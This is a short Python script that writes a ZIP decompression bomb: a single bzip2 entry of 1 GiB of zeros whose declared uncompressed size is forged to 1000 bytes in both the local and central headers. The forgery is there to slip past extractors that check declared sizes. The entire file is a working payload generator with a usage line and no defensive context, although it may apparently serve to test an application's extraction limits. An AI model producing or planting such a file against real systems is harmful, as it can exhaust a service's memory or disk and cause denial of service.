# Writes bomb-bzip2.zip: one bzip2 entry of 1 GiB of zeros whose declared size is forged to 1000 bytes.
# Usage: python3 make-bomb.py bomb-bzip2.zip
import zipfile, struct, io, sys
buf = io.BytesIO()
with zipfile.ZipFile(buf, 'w') as z:
    zi = zipfile.ZipInfo('bomb.stp')
    zi.compress_type = zipfile.ZIP_BZIP2
    with z.open(zi, 'w', force_zip64=False) as f:
        block = b'\0' * (1 << 20)
        for i in range(1024):
            f.write(block)
data = bytearray(buf.getvalue())
# forge the declared uncompressed size (local header offset 22, central header offset 24) to 1000
lh = data.find(b'PK\x03\x04'); struct.pack_into('<I', data, lh + 22, 1000)
ch = data.find(b'PK\x01\x02'); struct.pack_into('<I', data, ch + 24, 1000)
open(sys.argv[1], 'wb').write(data)
print(len(data))
